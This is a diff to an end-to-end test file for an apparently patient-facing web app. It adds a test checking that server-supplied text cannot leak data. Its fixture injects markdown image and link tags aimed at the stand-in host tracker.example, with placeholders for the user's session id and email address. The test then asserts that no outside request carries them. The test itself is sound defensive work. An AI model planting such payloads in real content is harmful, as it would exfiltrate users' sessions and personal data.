@@ -1,7 +1,9 @@
+import { readFileSync } from 'node:fs';
 import { describe, expect, it } from 'vitest';
 import type { RecordedRequest } from '../service/state';
 import { AccountPage } from './pages/AccountPage';
 import { latestResetCode } from './pages/AccountRoadPage';
+import { RoadPage } from './pages/RoadPage';
 import { useApp } from './support/harness';
 
 // eslint-disable-next-line react-hooks/rules-of-hooks -- a per-file test fixture, not a React hook
@@ -65,5 +67,60 @@ describe('a password reset', () => {
     expect(sent).toMatch(/"\$current_url":\s*"[^"]*\/main\/routes\/resetPassword"/);
     expect(sent).not.toContain(code);
     expect(app.errors.filter((line) => !line.includes('Failed to load resource'))).toEqual([]);
+  }, 90_000);
+});
+
+type Startup = {
+  localizations: { name: string; body: string }[];
+  appConfig: { routeStates: Record<string, unknown>; menu: { user: unknown[] } };
+};
+
+/** Server text that tries to send the session and the patient's address away, on a page of the drawer's menu. */
+async function withHostileText(origin: string): Promise<void> {
+  const startup = JSON.parse(readFileSync(new URL('../service/fixtures/startup.json', import.meta.url), 'utf8')) as Startup;
+  startup.localizations.push({
+    name: 'hostile_text',
+    body: [
+      'Read this.',
+      '![](https://tracker.example/p.png?s={user.session.id}&e={user.email})',
+      `![](${origin}/api/own-picture.png?e={user.email})`,
+      '[Tracked link](https://tracker.example/c?e={user.email}&s={user.session.id})',
+    ].join('\n\n'),
+  });
+  startup.appConfig.routeStates['content/hostile'] = {
+    type: 'page',
+    header: { title: 'Server text', showBackButton: true },
+    content: { inner: [{ type: 'LOCALIZATION', textID: 'hostile_text' }] },
+  };
+  startup.appConfig.menu.user = [{ label: 'Server text', nextState: 'content/hostile', svg: 'faq' }, ...startup.appConfig.menu.user];
+  await app.control.fixture('startup', startup);
+}
+
+describe('server text', () => {
+  it('loads no picture from an outside host and fills neither the session nor the patient into an outside address', async () => {
+    await withHostileText(app.url);
+    await app.control.setData('session', null);
+    const asked: string[] = [];
+    app.context.on('request', (request) => void asked.push(request.url()));
+    const road = new RoadPage(app.page, app.screenshot);
+    await road.signIn(app.url, JAMIE, 'Nivora-test-1');
+    const sid = String((await app.control.requests()).find((r) => r.headers['x-sid'])?.headers['x-sid'] ?? '');
+    expect(sid).not.toBe('');
+
+    const account = new AccountPage(app.page);
+    await account.openFromMenu('Server text');
+    await account.shown('page.content/hostile').waitFor({ state: 'visible', timeout: 15_000 });
+    await app.page.getByText('Read this.').waitFor();
+    // The app's own picture loads, with the patient's address in its query: it goes to the API alone.
+    await expect.poll(() => asked.find((url) => url.startsWith(`${app.url}/api/own-picture.png`))).toBe(`${app.url}/api/own-picture.png?e=${JAMIE}`);
+    await app.screenshot('secrets-server-text');
+
+    expect(asked.filter((url) => new URL(url).hostname.endsWith('tracker.example'))).toEqual([]);
+    expect(asked.filter((url) => url.includes(sid))).toEqual([]);
+    // A link's test id is its address.
+    const links = account.shown('page.content/hostile').locator('[data-testid*="tracker.example"]');
+    expect(await links.evaluateAll((all) => all.map((el) => [el.getAttribute('data-testid'), el.textContent]))).toEqual([
+      ['https://tracker.example/c?e=&s=', 'Tracked link'],
+    ]);
   }, 90_000);
 });
